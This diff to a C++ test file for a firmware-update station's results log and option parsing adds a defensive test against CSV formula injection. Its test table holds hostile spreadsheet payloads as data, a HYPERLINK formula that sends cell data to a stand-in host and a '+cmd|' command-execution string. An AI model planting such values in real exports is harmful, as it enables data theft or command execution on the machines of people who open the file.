@@ -14,6 +14,8 @@
 #include "station/OpenFailure.h"
 #include "station/Station.h"
 #include "station/StationLog.h"
+#include "station/StationOptions.h"
+#include "station/StationPresenter.h"
 #include "station/WorkerProtocol.h"
 #include "tests/support/TempDir.h"
 
@@ -40,9 +42,11 @@ TEST(ResultsLog, CsvQuotesFieldsThatNeedItAndJsonLinesReadBack) {
     const RunRecord run = sampleRun();
     const std::string csv = csvLine(run);
     EXPECT_NE(
-        csv.find(",ttyUSB0,\"FT,7\"\"Q\",0403,6001,Lumbra,1.16,,,,,\"Error 44: \"\"wrong\"\"\nread-back\",44,5,5.250"),
+        csv.find(
+            ",ttyUSB0,\"FT,7\"\"Q\",0403,6001,Lumbra,1.16,,,,,\"Error 44: \"\"wrong\"\"\\x0Aread-back\",44,5,5.250"),
         std::string::npos)
         << csv;
+    EXPECT_EQ(csv.find('\n'), std::string::npos); // one line per run
     const std::string header = csvHeader();
     EXPECT_EQ(std::count(header.begin(), header.end(), ','), 15); // 16 fields
     EXPECT_EQ(std::count(csv.begin(), csv.end(), ','), 16);       // and the one quoted
@@ -132,6 +136,63 @@ TEST(OpenFailure, ShellResultsAreSaidInTheStationsWords) {
         EXPECT_EQ(shellOpenFailure(c.result), c.reason) << c.result;
 }
 
+// The fields of a CSV line, quotes undone; a field ends at a comma outside quotes.
+std::vector<std::string> csvFields(const std::string& line) {
+    std::vector<std::string> fields(1);
+    bool quoted = false;
+    for (size_t k = 0; k < line.size(); ++k) {
+        if (line[k] == '"' && quoted && k + 1 < line.size() && line[k + 1] == '"')
+            fields.back() += line[++k];
+        else if (line[k] == '"')
+            quoted = !quoted;
+        else if (line[k] == ',' && !quoted)
+            fields.emplace_back();
+        else
+            fields.back() += line[k];
+    }
+    return fields;
+}
+
+// A text from outside that a spreadsheet would take for a formula starts with a quote in
+// its field, in every field that holds one; control characters in it are escaped. The
+// station's own numbers and times are written as they are, a negative one too.
+TEST(ResultsLog, CsvFieldsFromOutsideNeverActInASpreadsheet) {
+    const struct {
+        const char* name;
+        std::string in;
+        std::string field;
+    } table[] = {
+        {"formula", "=HYPERLINK(\"http://x/?\"&A1,\"y\")", "'=HYPERLINK(\"http://x/?\"&A1,\"y\")"},
+        {"plus", "+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+        {"minus", "-2+3", "'-2+3"},
+        {"at", "@SUM(1)", "'@SUM(1)"},
+        {"tab", "\t=1", "'\\x09=1"},
+        {"carriage return", "\r=1", "'\\x0D=1"},
+        {"escape sequence", "FT\x1B[2J\xC2\x9B", "FT\\x1B[2J\\x9B"},
+        {"plain", "FT7Q1X", "FT7Q1X"},
+    };
+    for (const auto& row : table) {
+        SCOPED_TRACE(row.name);
+        RunRecord run = sampleRun();
+        run.port = run.usb.serialNumber = run.usb.vendorId = run.usb.productId = run.classBefore = run.versionBefore =
+            run.imageClass = run.imageVersion = run.classAfter = run.versionAfter = run.result = row.in;
+        run.failureCode = -1;
+        const std::vector<std::string> fields = csvFields(csvLine(run));
+        ASSERT_EQ(fields.size(), 16u) << csvLine(run);
+        EXPECT_EQ(fields[0], isoTimestamp(run.start));
+        EXPECT_EQ(fields[1], isoTimestamp(run.end));
+        for (size_t k = 2; k <= 12; ++k)
+            EXPECT_EQ(fields[k], row.field) << "field " << k;
+        EXPECT_EQ(fields[13], "-1");
+        EXPECT_EQ(fields[14], "5");
+        EXPECT_EQ(fields[15], "5.250");
+        // The JSON line keeps the text as it is: JSON escapes on its own and has no formulas.
+        const auto json = parseJson(jsonLine(run));
+        ASSERT_TRUE(json);
+        EXPECT_EQ(jsonString(*json, "serialNumber"), row.in);
+    }
+}
+
 TEST(StationWorker, RunsTheUpdaterWithThePassedOnOptions) {
     StationOptions options;
     EXPECT_EQ(updateCommand("/bin/u", options).argv("ttyUSB3"),
@@ -166,6 +227,70 @@ TEST(StationHelp, NamesTheSystemsInterrupts) {
         ASSERT_NE(first, std::string::npos) << help;
         EXPECT_NE(help.find(interrupts, first + 1), std::string::npos) << "named once only: " << help;
         EXPECT_EQ(help.find(c.otherKey), std::string::npos) << help;
+    }
+}
+
+// The station's command line and the station window's: each value checked before any
+// worker starts, each error in the program's words.
+TEST(StationOptions, ValuesRefusedInTheProgramsWords) {
+    const struct {
+        std::vector<std::string> args;
+        const char* message; // the first line on stderr
+    } cases[] = {
+        {{"--once", "--yes", "--port", "a", "--max-parallel", "0"},
+         "lumbra-update-cli station: --max-parallel: \"0\" is not a whole number from 1 to 256"},
+        {{"--once", "--yes", "--port", "a", "--max-parallel", "257"},
+         "lumbra-update-cli station: --max-parallel: \"257\" is not a whole number from 1 to 256"},
+        {{"--once", "--yes", "--port", "a", "--max-parallel", "-2"},
+         "lumbra-update-cli station: --max-parallel: \"-2\" is not a whole number from 1 to 256"},
+        {{"--once", "--yes", "--port", "a", "--max-parallel", "1e9"},
+         "lumbra-update-cli station: --max-parallel: \"1e9\" is not a whole number from 1 to 256"},
+        {{"--once", "--yes", "--port", "a", "--max-parallel", "2", "--max-parallel", "3"},
+         "lumbra-update-cli station: --max-parallel: given more than once"},
+        {{"--once", "--yes", "--port", ""}, "lumbra-update-cli station: --port: the value is empty"},
+        {{"--once", "--port=", "--yes"}, "lumbra-update-cli station: --port: the value is empty"},
+        {{"--once", "--yes", "--port", "a", "--port", "b", "--port", "a"},
+         "lumbra-update-cli station: --port a: given more than once"},
+        {{"--watch", "--yes", "--log", ""}, "lumbra-update-cli station: --log: the value is empty"},
+        {{"--watch", "--bogus"}, "lumbra-update-cli station: unknown argument --bogus"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(testing::PrintToString(c.args));
+        std::vector<const char*> argv = {"station"};
+        for (const std::string& arg : c.args)
+            argv.push_back(arg.c_str());
+        StationOptions options;
+        std::ostringstream out;
+        std::ostringstream err;
+        EXPECT_EQ(parseStationOptions(static_cast<int>(argv.size()), argv.data(), options, out, err), 2);
+        EXPECT_EQ(err.str().substr(0, err.str().find('\n')), c.message);
+    }
+    const char* limits[] = {"station", "--once", "--port", "a", "--port", "b", "--max-parallel", "256"};
+    StationOptions options;
+    std::ostringstream out;
+    std::ostringstream err;
+    EXPECT_EQ(parseStationOptions(8, limits, options, out, err), std::nullopt) << err.str();
+    EXPECT_EQ(options.maxParallel, 256);
+    EXPECT_EQ(options.ports, (std::vector<std::string>{"a", "b"}));
+}
+
+TEST(StationWindowOptions, ValuesRefusedBeforeTheWindowOpens) {
+    const struct {
+        std::vector<std::string> args;
+        const char* message; // the first line of the usage error
+    } cases[] = {
+        {{"--port", ""}, "--port: the value is empty"},
+        {{"--port=", "--verify"}, "--port: the value is empty"},
+        {{"-p", "COM3", "--port", "COM3"}, "--port COM3: given more than once"},
+        {{"--log", ""}, "--log: the value is empty"},
+        {{"--log"}, "--log needs a value"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(testing::PrintToString(c.args));
+        StationWindowConfig config;
+        const auto error = parseStationWindowArgs(c.args, config);
+        ASSERT_TRUE(error);
+        EXPECT_EQ(error->substr(0, error->find('\n')), c.message);
     }
 }
 
